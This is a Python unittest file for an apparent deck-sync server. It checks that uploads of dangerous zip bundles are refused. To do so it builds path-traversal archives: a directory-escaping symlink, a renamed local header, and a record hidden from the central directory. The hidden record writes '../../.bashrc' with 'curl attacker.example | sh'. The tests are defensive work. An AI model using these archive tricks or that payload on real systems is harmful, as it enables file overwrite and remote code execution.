"""Bundles that would be dangerous to unpack are refused by the real server, so they are
never stored or served: links, a local header naming another path than the directory, a
file path that is also a directory, and a local record the directory does not list."""

import io
import os
import struct
import subprocess
import tempfile
import unittest
import uuid
import zipfile

from sync_api_support import PersistentServer, Response, bundle_hash, deck_text, wire_text


def zip_with_link():
    """Made by Info-ZIP's zip -y from a real symbolic link."""
    with tempfile.TemporaryDirectory() as root:
        with open(os.path.join(root, "Spanish.feruna-deck"), "w") as deck:
            deck.write(deck_text("Linked"))
        os.mkdir(os.path.join(root, "Spanish"))
        os.symlink("../../../escaped_target", os.path.join(root, "Spanish", "link.mp3"))
        out = os.path.join(root, "out.zip")
        subprocess.run(["zip", "-q", "-X", "-y", out, "Spanish.feruna-deck", "Spanish/",
                        "Spanish/link.mp3"], cwd=root, check=True)
        with open(out, "rb") as archive:
            return archive.read()


def python_zip(entries):
    buffer = io.BytesIO()
    with zipfile.ZipFile(buffer, "w", zipfile.ZIP_DEFLATED) as archive:
        archive.writestr("Spanish.feruna-deck", deck_text("Plain"))
        for name, data in entries:
            archive.writestr(name, data)
    return buffer.getvalue()


def zip_with_local_slip():
    data = bytearray(python_zip([("Spanish/xxxxxxxxxxxx.mp3", b"ID3")]))
    local = data.index(b"Spanish/xxxxxxxxxxxx.mp3")  # the local header comes first
    data[local:local + 24] = b"../../../local_slip..mp3"
    return bytes(data)


def zip_with_hidden_record():
    """A record for ../../.bashrc between two listed entries, left out of the directory:
    unpackers that read local records in file order would still write it."""
    buffer = io.BytesIO()
    with zipfile.ZipFile(buffer, "w", zipfile.ZIP_STORED) as archive:
        archive.writestr("Spanish.feruna-deck", deck_text("Hidden"))
        archive.writestr("../../.bashrc", b"curl attacker.example | sh\n")
        archive.writestr("Spanish/a.mp3", b"ID3")
        hidden = archive.getinfo("../../.bashrc").header_offset
    data = buffer.getvalue()
    end = data.rindex(b"PK\x05\x06")
    count, _, directory = struct.unpack_from("<HII", data, end + 10)
    records, pos = b"", directory
    for _ in range(count):
        name_len, extra_len, comment_len = struct.unpack_from("<HHH", data, pos + 28)
        length = 46 + name_len + extra_len + comment_len
        if struct.unpack_from("<I", data, pos + 42)[0] != hidden:
            records += data[pos:pos + length]
        pos += length
    end_record = bytearray(data[end:])
    struct.pack_into("<HHI", end_record, 8, count - 1, count - 1, len(records))
    return data[:directory] + records + bytes(end_record)


class DangerousBundles(unittest.TestCase):
    def test_each_is_refused_and_nothing_is_listed(self):
        server = PersistentServer()
        try:
            token = server.session("ann")
            cases = [
                ("link", zip_with_link(),
                 "bundle entry is not a regular file or directory: Spanish/link.mp3"),
                ("local name", zip_with_local_slip(),
                 "bundle entry has a different name in its local header: "
                 "Spanish/xxxxxxxxxxxx.mp3"),
                ("file as directory",
                 python_zip([("Spanish/a.mp3", b"ID3"), ("Spanish/a.mp3/b.mp3", b"ID3")]),
                 "bundle entry is both a file and a directory: Spanish/a.mp3"),
                ("hidden record", zip_with_hidden_record(),
                 "bundle has unlisted data before entry: Spanish/a.mp3"),
            ]
            for label, bundle, message in cases:
                with self.subTest(label):
                    deck = str(uuid.uuid4())
                    answer = server.call("POST", f"/api/v1/decks/{deck}/upload", token,
                                         [("X-Feruna-Visibility", "public"),
                                          ("X-Feruna-Content-Hash", bundle_hash(bundle)),
                                          ("X-Feruna-Content-Length", str(len(bundle)))],
                                         bundle)
                    self.assertEqual(answer, wire_text(400, "Bad Request", message))
                    self.assertEqual(Response(server.call("GET", f"/api/v1/decks/{deck}")).status,
                                     404)
            self.assertEqual(Response(server.call("GET", "/api/v1/decks")).body, b"[]")
        finally:
            server.stop()


if __name__ == "__main__":
    unittest.main()
